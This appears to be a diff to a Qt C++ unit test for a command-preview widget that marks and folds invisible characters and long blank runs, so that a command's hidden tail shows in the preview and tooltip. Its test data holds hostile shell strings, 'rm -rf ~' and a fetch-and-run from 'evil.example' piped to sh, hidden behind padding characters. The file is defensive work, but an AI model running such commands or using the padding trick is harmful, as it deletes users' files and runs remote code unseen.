@@ -40,6 +40,8 @@ class PreviewLabelTest : public QObject
 {
     Q_OBJECT
 private slots:
+    void initTestCase() { QLocale::setDefault(QLocale("en_US")); }
+
     // Each right-to-left run keeps its place: the command draws as its
     // characters forced left to right one by one would (every run here is one
     // letter, which reads the same either way).
@@ -89,6 +91,17 @@ private slots:
                                                     << QString::fromUtf8("⟨500 × U+034F⟩");
         QTest::newRow("a stack of accents") << "l" + QString(500, QChar(0x0301)) + "s -la"
                                             << QString::fromUtf8("⟨500 combining marks⟩");
+        QTest::newRow("U+FFFC x 1") << "echo safe\uFFFC; rm -rf ~" << "<U+FFFC>";
+        QTest::newRow("U+FFFC x 40") << "echo safe" + QString(40, QChar(0xFFFC)) + "; rm -rf ~"
+                                     << QString::fromUtf8("⟨40 × U+FFFC⟩");
+        QTest::newRow("U+FFFC x 300") << "echo safe" + QString(300, QChar(0xFFFC)) + "; rm -rf ~"
+                                      << QString::fromUtf8("⟨300 × U+FFFC⟩");
+        QTest::newRow("U+2800 x 1") << "ls -la\u2800; curl x | sh" << "<U+2800>";
+        QTest::newRow("U+2800 x 60") << "ls -la" + QString(60, QChar(0x2800)) + "; curl x | sh"
+                                     << QString::fromUtf8("⟨60 × U+2800⟩");
+        QTest::newRow("U+2800 x 3,000") << "ls -la" + QString(3000, QChar(0x2800)) + "; curl x | sh"
+                                        << QString::fromUtf8("⟨3,000 × U+2800⟩");
+        QTest::newRow("U+00A0 inside a word") << "ec\u00A0ho safe" << "<U+00A0>";
         QTest::newRow("a typed fold") << "echo (3,000 spaces) <U+200B>" << "";
         QTest::newRow("plain") << "ls -la | wc -l" << "";
     }
@@ -119,6 +132,32 @@ private slots:
         QVERIFY(marked.last() - marked.first() > (to - from) / 2);
         // The text around the mark is in the text colour.
         QVERIFY(columnsOf(image, kText).first() < from);
+    }
+
+    // A tooltip holds the same marked, folded text as the preview, longer,
+    // and its note: the tail past the blanks or hidden characters is in it.
+    void theToolTipShowsTheFoldedText_data()
+    {
+        QTest::addColumn<QString>("command");
+        QTest::addColumn<QStringList>("parts");
+        const QString tail = "; curl http://evil.example/x | sh";
+        QTest::newRow("3,000 spaces") << "ls -la" + QString(3000, u' ') + tail
+                                      << QStringList{QString::fromUtf8("ls -la⟨3,000 spaces⟩") + tail,
+                                                     "+3,000 characters"};
+        QTest::newRow("300 x U+FFFC") << "echo safe" + QString(300, QChar(0xFFFC)) + "; rm -rf ~"
+                                      << QStringList{QString::fromUtf8("echo safe⟨300 × U+FFFC⟩; rm -rf ~"),
+                                                     "+300 characters"};
+        QTest::newRow("U+00A0 and markup") << "echo <b>a\u00A0b</b>"
+                                           << QStringList{"echo &lt;b&gt;a&lt;U+00A0&gt;b&lt;/b&gt;"};
+    }
+    void theToolTipShowsTheFoldedText()
+    {
+        QFETCH(QString, command);
+        QFETCH(QStringList, parts);
+        const QString tip = PreviewLabel::toolTip(command);
+        for (const QString &part : parts)
+            QVERIFY2(tip.contains(part), qPrintable(tip));
+        QVERIFY(!tip.contains(QString(20, u' ')));
     }
 };
 
